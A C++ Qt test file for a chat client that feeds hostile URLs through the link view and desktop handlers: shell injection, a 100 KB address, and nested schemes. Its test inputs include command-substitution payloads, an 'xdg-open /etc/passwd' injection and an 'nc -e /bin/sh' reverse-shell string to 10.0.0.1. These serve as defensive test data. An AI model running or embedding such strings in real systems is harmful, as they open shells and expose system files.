// Addresses no participant should send, from the server to a click in the view and through the
// real desktop edge: shell code, an address of 100 KB, schemes nested in one another.
// Every URL the desktop is handed is caught here instead of reaching a browser.
#include "client/render/Conversation.h"
#include "client/render/LinkScanner.h"
#include "platform/desktop/QtDesktopEdges.h"
#include "platform/richtext/QtRichTextView.h"
#include "tests/client_fault/ScriptedSession.h"
#include "tests/fault/FaultSuite.h"

#include <QDesktopServices>
#include <QElapsedTimer>
#include <QUrl>

namespace voxen::testing {
namespace {

// The nine schemes of links and the local files they must never become.
const char* const kSchemes[] = {"http",   "ftp",  "news",  "mailto", "https",
                                "gopher", "nntp", "snews", "telnet", "file"};

// Takes the place of the desktop's handlers while it lives.
class UrlCatcher final : public QObject {
    Q_OBJECT
public:
    UrlCatcher() {
        for (const char* scheme : kSchemes) {
            QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), this, "take");
        }
    }
    ~UrlCatcher() override {
        for (const char* scheme : kSchemes) {
            QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
        }
    }

    QList<QUrl> urls;

public Q_SLOTS:
    void take(const QUrl& url) { urls.append(url); }
};

class HostileLink : public ScriptedSession {
protected:
    DesktopEdges& desktopEdges() override { return realDesktop; }

    // A left click that leaves the caret at the index, as the view reports one.
    void clickAt(qint64 index) {
        QtRichTextView& view = client->window().view();
        view.setCaret(index);
        emit view.mouseReleased(Qt::LeftButton, Qt::NoModifier);
    }
    const LinkTable& links() const { return client->window().conversation().links(); }
    // The characters of the newest address as the view shows them.
    QString newestUrl() const {
        const LinkEntry newest = links().newest();
        return client->window().view().textSlice(newest.start, newest.length);
    }

    QtDesktopEdges realDesktop;
    UrlCatcher catcher;
};

TEST_F(HostileLink, ShellCodeInAnAddressReachesTheDesktopAsOneUrlOfItsScheme) {
    const QStringList addresses{
        u"http://x.jp/$(touch${IFS}pwned);`id`|sh&&rm>a<b"_qs,
        u"mailto:a@b';xdg-open${IFS}/etc/passwd;'"_qs,
        u"telnet://host/|nc${IFS}-e${IFS}/bin/sh${IFS}10.0.0.1"_qs,
        u"ftp://h/%00%0a\\\"$HOME"_qs,
    };
    for (const QString& address : addresses) {
        SCOPED_TRACE(address.toStdString());
        const qsizetype before = links().size();
        ASSERT_NO_FATAL_FAILURE(
            sendAndWait(QByteArray("\r\n12:06     Hanako > " + address.toLatin1() + " see\r\n")));
        ASSERT_EQ(links().size(), before + 1);
        EXPECT_EQ(newestUrl(), address);
        catcher.urls.clear();
        clickAt(links().newest().start + 2);
        ASSERT_EQ(catcher.urls.size(), 1);
        const QUrl& opened = catcher.urls.front();
        EXPECT_EQ(opened, QUrl(address, QUrl::TolerantMode));
        EXPECT_EQ(opened.scheme(), address.section(u':', 0, 0));
        EXPECT_FALSE(opened.isLocalFile());
    }
}

const QString kTooLong = u"*** アドレスが長すぎるため開けません ***"_qs;

// Beyond what any server relays in one line, so it is drawn as the window draws any line.
TEST_F(HostileLink, AnAddressOf100KilobytesIsRecordedWholeButNotOpenedAndTheViewSaysSo) {
    const QString address = u"http://example.jp/"_qs + QString(100 * 1024, u'a');
    client->window().conversation().showLine(
        {LineKind::Public, QString(u"12:07     Hanako > "_qs + address)});
    ASSERT_EQ(newestUrl(), address);
    catcher.urls.clear();
    clickAt(links().newest().start + 50000);
    EXPECT_EQ(catcher.urls, QList<QUrl>{});
    EXPECT_EQ(client->window().view().text().count(kTooLong), 1);
}

// Every address holds the click, and only the innermost, the newest, opens.
TEST_F(HostileLink, FiftyNestedSchemesUnderTheClickOpenOnlyTheNewest) {
    const QString nested = u"http://"_qs.repeated(50) + u"x.jp"_qs;
    ASSERT_NO_FATAL_FAILURE(
        sendAndWait(QByteArray("\r\n12:08     Hanako > " + nested.toLatin1() + " end\r\n")));
    const qint64 innermost = client->window().view().text().lastIndexOf(u"http://x.jp end");
    ASSERT_GT(innermost, 0);
    catcher.urls.clear();
    QElapsedTimer elapsed;
    elapsed.start();
    clickAt(innermost);
    fault::reportFigure("opening_ms", double(elapsed.elapsed()));
    EXPECT_EQ(catcher.urls, QList<QUrl>{QUrl(u"http://x.jp"_qs)});
}

// Under the cap of an unfinished line, so it arrives whole however the network cuts it.
TEST_F(HostileLink, ALineOfThousandsOfNestedAddressesRecordsABoundedNumberAndOpensNoneTooLong) {
    const QString nested = u"http://"_qs.repeated(9000);
    const qsizetype before = links().size();
    QElapsedTimer elapsed;
    elapsed.start();
    ASSERT_NO_FATAL_FAILURE(
        sendAndWait(QByteArray("\r\n12:09     Hanako > " + nested.toLatin1() + "\r\n")));
    fault::reportFigure("drawing_ms", double(elapsed.restart()));
    ASSERT_EQ(links().size() - before, qsizetype(kMostLinksInALine));
    catcher.urls.clear();
    clickAt(links().newest().start);
    fault::reportFigure("opening_ms", double(elapsed.elapsed()));
    // Even the innermost of those recorded, the newest, is far too long to open; the click says
    // so once.
    EXPECT_EQ(newestUrl().size(), nested.size() - 7 * qsizetype(kMostLinksInALine - 1));
    EXPECT_EQ(catcher.urls, QList<QUrl>{});
    EXPECT_EQ(client->window().view().text().count(kTooLong), 1);
}

}  // namespace
}  // namespace voxen::testing

#include "HostileLinkTest.moc"
